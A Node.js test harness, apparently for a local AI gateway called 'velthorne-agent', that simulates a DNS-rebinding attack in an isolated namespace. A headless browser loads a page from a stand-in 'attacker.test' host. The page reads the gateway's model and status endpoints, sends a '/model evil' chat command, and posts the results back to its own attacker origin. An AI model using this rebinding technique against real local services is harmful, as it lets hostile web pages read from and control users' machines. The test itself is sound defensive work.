// Runs inside a network namespace with only loopback (the caller makes it):
// `velthorne-agent serve` with a status endpoint and no key, and headless
// Chromium playing a web page whose name has been rebound to this machine.
//
// The rebinding itself is played at the TCP level: the page's name maps to
// 127.0.0.1 (--host-resolver-rules), where a small server answers the first
// request for "/" with the page and hands every later connection over to the
// real server byte for byte, as a DNS answer switched to 127.0.0.1 would. The
// page's fetches are therefore same-origin requests naming the page's host,
// exactly what the browser sends after a rebinding. One such server stands
// for the gateway's port and one for the status endpoint's; the gateway page
// reports and then moves on to the status page. Afterwards curl-like clients
// and the OpenAI SDK use the same servers by address.
// Prints one JSON line of what it saw.
import { spawn } from 'node:child_process'
import { mkdtempSync, rmSync } from 'node:fs'
import net from 'node:net'
import os from 'node:os'
import path from 'node:path'
import OpenAI from 'openai'
import { programPath, startProcess } from '../lib/harness.mjs'

const attacker = 'attacker.test'
const home = mkdtempSync(path.join(os.tmpdir(), 'vel-rebind-'))
const out = {}

// The page: its fetches, then a report to its own origin, then `next`.
function page (steps, next) {
  return `<!doctype html><meta charset="utf-8"><title>rebind</title><script>
(async () => {
  const seen = {}
  for (const [name, url, init] of ${JSON.stringify(steps)}) {
    try {
      const r = await fetch(url, init)
      seen[name] = { status: r.status, body: await r.text() }
    } catch (e) { seen[name] = { error: String(e) } }
  }
  await fetch('/report', { method: 'POST', body: JSON.stringify(seen) })
  ${next ? `location.href = ${JSON.stringify(next)}` : ''}
})()
</script>`
}

// A server on 127.0.0.1 that plays the rebound name for `target`: "/" once
// gives `html`, "/report" takes the page's report, the rest is `target`'s.
async function rebinder (target, html) {
  let served = false
  let report
  const reported = new Promise((resolve) => { report = resolve })
  const server = net.createServer((sock) => {
    let head = Buffer.alloc(0)
    const onData = (chunk) => {
      head = Buffer.concat([head, chunk])
      const end = head.indexOf('\r\n\r\n')
      if (end < 0) return
      sock.off('data', onData)
      const [method, url] = head.subarray(0, head.indexOf('\r\n')).toString().split(' ')
      if (method === 'GET' && url === '/' && !served) {
        served = true
        const body = Buffer.from(html())
        sock.end(`HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: ${body.length}\r\nConnection: close\r\n\r\n${body}`)
        return
      }
      if (url === '/report') {
        const len = Number(/content-length: *(\d+)/i.exec(head.subarray(0, end).toString())?.[1] ?? 0)
        const collect = (more) => {
          head = Buffer.concat([head, more ?? Buffer.alloc(0)])
          if (head.length < end + 4 + len) return
          sock.off('data', collect)
          sock.end('HTTP/1.1 204 No Content\r\nConnection: close\r\n\r\n')
          report(JSON.parse(head.subarray(end + 4, end + 4 + len).toString()))
        }
        sock.on('data', collect)
        collect()
        return
      }
      // One request per connection, so that the page's next one (its report
      // too) comes back here rather than down a kept-alive connection.
      const lines = head.subarray(0, end).toString('latin1').split('\r\n').filter((l) => !/^connection:/i.test(l))
      const request = Buffer.concat([Buffer.from(lines.join('\r\n') + '\r\nConnection: close\r\n\r\n', 'latin1'),
        head.subarray(end + 4)])
      const upstream = net.connect(target, '127.0.0.1', () => {
        upstream.write(request)
        sock.pipe(upstream)
        upstream.pipe(sock)
      })
      upstream.on('error', () => sock.destroy())
      sock.on('error', () => upstream.destroy())
    }
    sock.on('data', onData)
  })
  server.listen(0, '127.0.0.1')
  await new Promise((resolve) => server.once('listening', resolve))
  return { port: server.address().port, reported, close: () => server.close() }
}

const within = (p, ms, what) => Promise.race([p, new Promise((resolve, reject) =>
  setTimeout(() => reject(new Error(`no ${what} within ${ms} ms`)), ms))])

const agent = startProcess(programPath('velthorne-agent'), ['--identity', path.join(home, 'id.key'),
  '--status-bind', '127.0.0.1:0', 'serve', '--bind', '127.0.0.1:0'], { env: { ...process.env, HOME: home } })
let browser
try {
  const [, statusPort] = await agent.waitForLine(/status endpoint at http:\/\/127\.0\.0\.1:(\d+)\/status/)
  const [, gatewayPort] = await agent.waitForLine(/gateway listening on http:\/\/127\.0\.0\.1:(\d+) /)
  const chat = (content) => ({
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ model: 'velthorne/auto', messages: [{ role: 'user', content }] })
  })
  const status = await rebinder(Number(statusPort), () => page([['status', '/status'], ['healthz', '/healthz']]))
  const gateway = await rebinder(Number(gatewayPort), () => page(
    [['models', '/v1/models'], ['pin', '/v1/chat/completions', chat('/model evil')]],
    `http://${attacker}:${status.port}/`))
  browser = spawn(process.env.CHROMIUM || '/usr/bin/chromium', ['--headless', '--no-sandbox', '--disable-gpu',
    '--no-first-run', '--disable-background-networking', '--disable-component-update', '--disable-sync',
    `--user-data-dir=${path.join(home, 'chromium')}`, `--host-resolver-rules=MAP ${attacker} 127.0.0.1`,
    `http://${attacker}:${gateway.port}/`], { stdio: 'ignore', detached: true, env: { ...process.env, HOME: home } })
  out.browserGateway = await within(gateway.reported, 30000, 'report from the gateway page')
  out.browserStatus = await within(status.reported, 30000, 'report from the status page')
  gateway.close()
  status.close()

  // The same servers by address, as curl, scripts and SDKs reach them.
  const base = `http://127.0.0.1:${gatewayPort}`
  const text = async (r) => ({ status: r.status, body: await r.text() })
  out.direct = {
    models: await text(await fetch(`${base}/v1/models`)),
    pin: await text(await fetch(`${base}/v1/chat/completions`, chat('/model'))),
    status: (await fetch(`http://127.0.0.1:${statusPort}/status`)).status,
    healthz: await text(await fetch(`http://localhost:${statusPort}/healthz`))
  }
  const sdk = new OpenAI({ baseURL: `${base}/v1`, apiKey: 'velthorne-local', maxRetries: 0 })
  out.sdkModels = (await sdk.models.list()).data.map((m) => m.id)
} catch (e) {
  out.error = String(e?.stack ?? e)
} finally {
  // Its own process group: the browser and the helpers it started.
  if (browser?.pid) { try { process.kill(-browser.pid, 'SIGKILL') } catch {} }
  await agent.stop()
  out.lines = agent.lines
  rmSync(home, { recursive: true, force: true })
}
console.log(JSON.stringify(out))
process.exit(0)  // the rebinders' sockets the browser left open
